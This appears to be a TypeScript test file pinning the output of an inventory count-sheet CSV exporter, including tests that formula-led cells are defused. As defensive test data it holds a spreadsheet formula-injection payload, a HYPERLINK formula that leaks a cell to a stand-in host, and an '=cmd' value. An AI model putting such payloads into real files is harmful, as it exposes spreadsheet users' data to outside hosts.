/*
 * Pins the exact text of the exported count sheet, from the quoting of one field up to a whole
 * file with scan notes. Small product records, built from shared defaults, go through
 * countSheetCsv, and the result is split at CR LF and compared line by line. Expected rows are
 * written out in full, so a change in column order, rounding or quoting shows up here.
 */
import { BYTE_ORDER_MARK, countSheetCsv, csvField, exportFileName, localTime } from './csv';
import type { ProductRecord } from './records';

/**
 * A complete, uncounted product; each case overrides just the fields it is about.
 */
const product = (over: Partial<ProductRecord>): ProductRecord => ({
  id: 1,
  name: 'Steel Rod',
  default_code: 'RM-1',
  standard_price: 10,
  uom_id: [1, 'kg'],
  ...over,
});

/** The data rows of a sheet with one raw material, without the mark and the header. */
const rowOf = (over: Partial<ProductRecord>) =>
  countSheetCsv({ rawMaterials: [product(over)], finishedGoods: [] }, 'all').split('\r\n')[1];

describe('csvField', () => {
  // A lone carriage return is quoted just like a line feed, as either could end a row.
  it.each([
    ['plain', 'plain'],
    ['a, b', '"a, b"'],
    ['12" pipe', '"12"" pipe"'],
    ['two\nlines', '"two\nlines"'],
    ['cr\rhere', '"cr\rhere"'],
    ['₹50', '₹50'],
    ['', ''],
  ])('%j is written %j', (value, written) => {
    expect(csvField(value)).toBe(written);
  });
});

describe('countSheetCsv rows', () => {
  // The line value is rounded to two decimals while count and price keep theirs: 12.5 × 0.125 =
  // 1.5625 is written 1.56. A value of -0.001 would round to "-0.00", so its sign is dropped. The
  // name with a line feed stays in one piece because rowOf splits only at CR LF.
  it.each<[string, Partial<ProductRecord>, string]>([
    ['a counted product', { entered_qty: 3 }, 'RM-1,Steel Rod,Raw Materials,kg,3,10,30.00,,,'],
    ['uncounted: empty count and value', {}, 'RM-1,Steel Rod,Raw Materials,kg,,10,,,,'],
    ['counted as zero', { entered_qty: 0 }, 'RM-1,Steel Rod,Raw Materials,kg,0,10,0.00,,,'],
    [
      'fractional count and price',
      { entered_qty: 12.5, standard_price: 0.125 },
      'RM-1,Steel Rod,Raw Materials,kg,12.5,0.125,1.56,,,',
    ],
    [
      'a negative price keeps its sign',
      { entered_qty: 2, standard_price: -3.5 },
      'RM-1,Steel Rod,Raw Materials,kg,2,-3.5,-7.00,,,',
    ],
    [
      'a tiny negative value is no "-0.00"',
      { entered_qty: 0.001, standard_price: -1 },
      'RM-1,Steel Rod,Raw Materials,kg,0.001,-1,0.00,,,',
    ],
    [
      'a name with a comma, quotes and a line break',
      { name: 'Rod, "12mm"\nbright', entered_qty: 1 },
      'RM-1,"Rod, ""12mm""\nbright",Raw Materials,kg,1,10,10.00,,,',
    ],
    [
      'missing name, code, unit and price',
      { name: false, default_code: null, uom_id: false, standard_price: null, entered_qty: 4 },
      ',,Raw Materials,,4,,0.00,,,',
    ],
  ])('%s', (_name, over, line) => {
    expect(rowOf(over)).toBe(line);
  });
});

describe('countSheetCsv cells a spreadsheet could run', () => {
  const hyperlink = '=HYPERLINK("http://x.test/?leak="&A2,"Click")';
  // The expected row for a count of 1 at the default price of 10, with the name cell given as it
  // stands in the file, quotes included.
  const named = (cell: string) => `RM-1,${cell},Raw Materials,kg,1,10,10.00,,,`;
  // The apostrophe is added before the quoting, so it lands inside the quotes: +SUM(1,2) becomes
  // "'+SUM(1,2)". A leading tab gets the apostrophe but no quotes, since a tab does not force
  // quoting.
  it.each<[string, Partial<ProductRecord>, string]>([
    ['=1+2', { name: '=1+2' }, named("'=1+2")],
    ['+SUM(1,2)', { name: '+SUM(1,2)' }, named(`"'+SUM(1,2)"`)],
    ['-2+3', { name: '-2+3' }, named("'-2+3")],
    ['@A1', { name: '@A1' }, named("'@A1")],
    ['tab-led', { name: '\t=1+2' }, named("'\t=1+2")],
    ['CR-led', { name: '\r=1+2' }, named(`"'\r=1+2"`)],
    ['a link that leaks a cell', { name: hyperlink }, named(`"'${hyperlink.replace(/"/g, '""')}"`)],
    ['inside, not leading', { name: 'Rod =1+2 -3' }, named('Rod =1+2 -3')],
    [
      'a formula in the code',
      { default_code: '=cmd' },
      "'=cmd,Steel Rod,Raw Materials,kg,1,10,10.00,,,",
    ],
    [
      'a formula in the unit',
      { uom_id: [1, '@kg'] },
      "RM-1,Steel Rod,Raw Materials,'@kg,1,10,10.00,,,",
    ],
  ])('%s', (_name, over, line) => {
    expect(rowOf({ entered_qty: 1, ...over })).toBe(line);
  });

  // Counts, prices and values are formatted as numbers and bypass the apostrophe rule; with one,
  // -2 would be text and drop out of a spreadsheet's sums.
  it.each<[string, Partial<ProductRecord>, string]>([
    ['a negative count', { entered_qty: -2 }, 'RM-1,Steel Rod,Raw Materials,kg,-2,10,-20.00,,,'],
    [
      'a negative price',
      { entered_qty: 1, standard_price: -3 },
      'RM-1,Steel Rod,Raw Materials,kg,1,-3,-3.00,,,',
    ],
    ['a positive count', { entered_qty: 5 }, 'RM-1,Steel Rod,Raw Materials,kg,5,10,50.00,,,'],
  ])('keeps %s a number', (_name, over, line) => {
    expect(rowOf(over)).toBe(line);
  });
});

describe('countSheetCsv file', () => {
  // RM-2 has no count, so it is the one product that the two export choices treat differently.
  const data = {
    rawMaterials: [product({ id: 1, entered_qty: 2 }), product({ id: 2, default_code: 'RM-2' })],
    finishedGoods: [product({ id: 3, default_code: 'FG-1', name: 'Lamp', entered_qty: 1 })],
  };

  it('starts with the byte-order mark and a header naming the rupee', () => {
    const csv = countSheetCsv(data, 'all');
    expect(csv.startsWith(BYTE_ORDER_MARK)).toBe(true);
    // The mark is a single character in the string, so slice(1) removes all of it, though it takes
    // three bytes once encoded.
    expect(csv.slice(1).split('\r\n')[0]).toBe(
      'Code,Name,Category,Unit,Count,Unit price (₹),Line value (₹),Lot,Expiry,Serial',
    );
    expect(new TextEncoder().encode(csv).slice(0, 3)).toEqual(new Uint8Array([0xef, 0xbb, 0xbf]));
  });

  it.each([
    ['counted', ['RM-1', 'FG-1']],
    ['all', ['RM-1', 'RM-2', 'FG-1']],
  ] as const)('%s keeps %j, in the lists order', (choice, codes) => {
    const lines = countSheetCsv(data, choice).split('\r\n');
    // The file ends with CR LF, which leaves an empty last piece; the next check cuts that and the
    // header away.
    expect(lines.at(-1)).toBe('');
    expect(lines.slice(1, -1).map((line) => line.split(',')[0])).toEqual(codes);
  });
});

describe('exportFileName', () => {
  // A date that cannot be read drops out of the name together with its hyphen.
  it.each([
    [5, '2026-12-24 10:20:30', 'counted', 'inventory-5-2026-12-24-counted.csv'],
    [5, '2026-12-24 10:20:30', 'all', 'inventory-5-2026-12-24-all.csv'],
    [7, 'not a date', 'all', 'inventory-7-all.csv'],
  ] as const)('inventory %d of %j, %s products, is %j', (id, date, choice, name) => {
    expect(exportFileName(id, date, choice)).toBe(name);
  });
});

describe('countSheetCsv with scan notes', () => {
  it('gives each product its scanned lots, and the codes not found a second section', () => {
    // Built from local parts (month 11 is December) and read back the same way, so the expected
    // time holds in any time zone.
    const at = new Date(2026, 11, 24, 9, 5, 3).getTime();
    const csv = countSheetCsv(
      { rawMaterials: [product({ entered_qty: 2 })], finishedGoods: [] },
      'counted',
      {
        details: [
          { productId: 1, lot: 'A1', expiry: '2027-01-31', at },
          { productId: 1, lot: 'B2', expiry: '2027-01-31', serial: 'S9', at },
          { productId: 5, lot: 'other product', at },
        ],
        notFound: [
          { code: 'ZZ-1', at },
          { code: 'ZZ,2', at, after: 'Steel Rod' },
        ],
      },
    );
    expect(localTime(at)).toBe('2026-12-24 09:05:03');
    // Two lots are joined with "; ", while the expiry they share appears once. The detail for
    // product 5 has no row to join and is left out. The title is quoted for its comma, and a code
    // scanned with nothing before it ends in an empty field.
    expect(csv.slice(1).split('\r\n')).toEqual([
      expect.stringMatching(/^Code,/),
      'RM-1,Steel Rod,Raw Materials,kg,2,10,20.00,A1; B2,2027-01-31,S9',
      '',
      '"Scanned, not found"',
      'Code,Scanned at,After',
      'ZZ-1,2026-12-24 09:05:03,',
      '"ZZ,2",2026-12-24 09:05:03,Steel Rod',
      '',
    ]);
  });
});
